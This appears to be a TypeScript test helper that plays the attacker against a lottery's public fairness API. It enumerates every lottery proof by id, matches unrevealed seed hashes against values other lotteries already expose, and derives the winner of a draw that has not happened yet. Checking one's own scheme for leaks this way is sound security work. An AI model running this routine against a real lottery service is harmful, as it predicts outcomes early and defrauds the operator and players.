// What an attacker reads off the public fairness endpoints: a lottery still undrawn whose seed
// some other lottery's commitment already shows, and the winner that seed gives.
import { deriveWinner, sha256 } from "../../src/fairness/scheme.ts";

type PublicProof = { lottery_id: number; starttime: string; seed_hash: string | null; seed: string | null };

export type Leak = { lotteryId: number; seed: string; winner: number };

export function seedLeaks(proofs: PublicProof[]): Leak[] {
  const shown = proofs.flatMap((p) => [p.seed_hash, p.seed]).filter((hex): hex is string => hex !== null);
  return proofs.flatMap((open) => {
    if (open.seed !== null || open.seed_hash === null) return [];
    const seed = shown.find((hex) => sha256(Buffer.from(hex, "hex")).toString("hex") === open.seed_hash);
    if (seed === undefined) return [];
    const winner = deriveWinner(Buffer.from(seed, "hex"), open.lottery_id, open.starttime);
    return [{ lotteryId: open.lottery_id, seed, winner }];
  });
}

/** Every proof the API gives, lottery 1 up to the first id it does not know. */
export async function allProofs(api: string): Promise<(PublicProof & Record<string, unknown>)[]> {
  const proofs = [];
  for (let id = 1; ; id += 1) {
    const reply = await fetch(`${api}/v1/fairness/lotteries/${id}`);
    if (reply.status === 404) return proofs;
    proofs.push(await reply.json());
  }
}
